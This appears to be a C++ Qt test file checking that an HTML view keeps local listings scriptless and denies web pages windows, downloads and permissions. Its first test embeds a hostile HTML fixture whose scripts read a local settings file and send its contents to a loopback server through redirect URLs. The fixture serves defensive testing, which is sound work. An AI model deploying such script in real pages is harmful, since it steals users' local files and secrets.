// What the HTML view lets outside content do: listings, folders and web pages each with the least
// they need.
#include "support/loopback_server.h"
#include "ui/html_view_fixture.h"

#include <QApplication>
#include <algorithm>

namespace {

constexpr auto kSecret = "[Past]\nscurl-0=secret-address\n";

// The view runs outside content with the least it needs: listings and folders of the store run
// no script and read nothing else; web pages keep their scripts but get no window, download or
// permission.
class HtmlViewPrivilegeTest : public HtmlViewTest {
protected:
    void SetUp() override {
        HtmlViewTest::SetUp();
        WriteOther(QStringLiteral("iniKLB.ini"), kSecret);
    }

    QString Evaluated(const char* script) {
        return Evaluate(m_view, QString::fromUtf8(script)).toString();
    }

    // Whatever a page with scripts could do by itself has happened: its event loop has passed
    // what it set going (a timer set now fires after every one the page set before for no
    // later), and the view has settled on whatever that did.
    void LetThePageRun() {
        Evaluated("window.ranPast = false; setTimeout(function () { window.ranPast = true; }, 0);");
        EXPECT_TRUE(
            QTest::qWaitFor([&] { return Evaluated("window.ranPast") == u"true"; }, kLoadTimeoutMs))
            << "the page went elsewhere or never ran on";
        EXPECT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    }
    // The same for a page that runs no script (its timers never fire): all it can start by
    // itself, a refresh, is set going as it finishes loading, ahead of what is asked of it after
    // that; each answer below is a turn of the page's own loop.
    void LetTheScriptlessPageRun() {
        for (int turn = 0; turn < 3; ++turn) {
            EXPECT_EQ(Evaluated("document.readyState"), u"complete");
        }
        EXPECT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    }

    LoopbackServer m_server;
};

TEST_F(HtmlViewPrivilegeTest, HostileListingNeitherReadsTheSettingsNorMovesTheView) {
    const std::string away = m_server.BaseUrl().toStdString();
    const std::string settings = FileUrl(Path(QStringLiteral("iniKLB.ini"))).toStdString();
    const std::string hostile =
        "<HTML><HEAD><TITLE>番組表</TITLE>"
        "<META http-equiv=\"refresh\" content=\"0;url=" +
        away +
        "refresh\"></HEAD><BODY>"
        "<script>document.title = 'script ran';"
        "var x = new XMLHttpRequest(); x.open('GET', '" +
        settings +
        "', false); x.send();"
        "location.href = '" +
        away +
        "leak?' + encodeURIComponent(x.responseText);</script>"
        "<script>fetch('" +
        settings +
        "').then(function (r) { return r.text(); })"
        ".then(function (t) { location.href = '" +
        away +
        "fetch?' + t; });"
        "setTimeout(function () { location.href = '" +
        away +
        "timer'; }, 200);</script>"
        "<TABLE><TR><TD><A NAME='L21'></A>21<IMG SRC=\"../image/ch.png\"></TD></TR></TABLE>"
        "</BODY></HTML>";
    WriteOther(QStringLiteral("html/10820031113.htm"), QByteArray::fromStdString(hostile));

    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetTheScriptlessPageRun();
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("番組表"));
    EXPECT_EQ(m_server.Requests(), 0);
    // Not even a script that does run beside the page reads another local file.
    EXPECT_EQ(Evaluated("(function () { try { var x = new XMLHttpRequest();"
                        " x.open('GET', '../iniKLB.ini', false); x.send(); return x.responseText;"
                        " } catch (e) { return 'refused'; } })()"),
              QStringLiteral("refused"));
    // Its own pictures still show.
    EXPECT_EQ(Evaluate(m_view, QStringLiteral("document.images[0].naturalWidth")).toInt(), 24);
}

// The folder's listing is a page of our own; the files it lists still run no script.
TEST_F(HtmlViewPrivilegeTest, FolderViewListsTheFilesAndTheirPagesRunNoScript) {
    WriteOther(QStringLiteral("html/10820031113.htm"),
               "<TITLE>listing</TITLE><script>document.title = 'script ran';</script>");
    m_view->Navigate(Path(QStringLiteral("html/")));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Evaluated("document.body.innerText").contains(u"10820031114.htm"); },
        kLoadTimeoutMs));

    // A click on a listed file, as the user would.
    Evaluated("Array.from(document.querySelectorAll('a')).find(function (a) {"
              " return a.textContent === '10820031113.htm'; }).click()");
    EXPECT_TRUE(QTest::qWaitFor([&] { return m_view->LocationURL() == FileUrl(Listing()); },
                                kLoadTimeoutMs));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetTheScriptlessPageRun();
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("listing"));
}

TEST_F(HtmlViewPrivilegeTest, WebPageKeepsItsScriptsButGetsNoWindowDownloadOrPermission) {
    const std::string base = m_server.BaseUrl().toStdString();
    m_server.Serve("/page.html",
                   "<title>web</title><link rel='icon' href='data:,'><a id='a' href='" + base +
                       "popup' target='_blank'>new</a><script>"
                       "document.title = 'scripts ran';"
                       "window.open('" +
                       base +
                       "opened');"
                       "Notification.requestPermission().then(function (answer) {"
                       "  document.title = answer; });</script>",
                   200, "text/html");
    m_server.Serve("/file.bin", std::string(4096, 'x'));
    const auto shownWindows = [] {
        const QWidgetList windows = QApplication::topLevelWidgets();
        return std::count_if(windows.cbegin(), windows.cend(),
                             [](const QWidget* window) { return window->isVisible(); });
    };
    const auto windowsBefore = shownWindows();

    m_view->Navigate(m_server.BaseUrl() + QStringLiteral("page.html"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(
        QTest::qWaitFor([&] { return m_view->LocationName() == u"denied"; }, kLoadTimeoutMs))
        << m_view->LocationName().toStdString();
    Evaluate(m_view, QStringLiteral("document.getElementById('a').click()"));
    LetThePageRun();
    EXPECT_EQ(m_server.Requests(), 1);
    EXPECT_EQ(shownWindows(), windowsBefore);

    // A download goes nowhere; the view stays on the page and is settled.
    m_view->Navigate(m_server.BaseUrl() + QStringLiteral("file.bin"));
    EXPECT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetThePageRun();
    EXPECT_EQ(m_view->LocationURL(), m_server.BaseUrl() + QStringLiteral("page.html"));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("denied"));
}

} // namespace
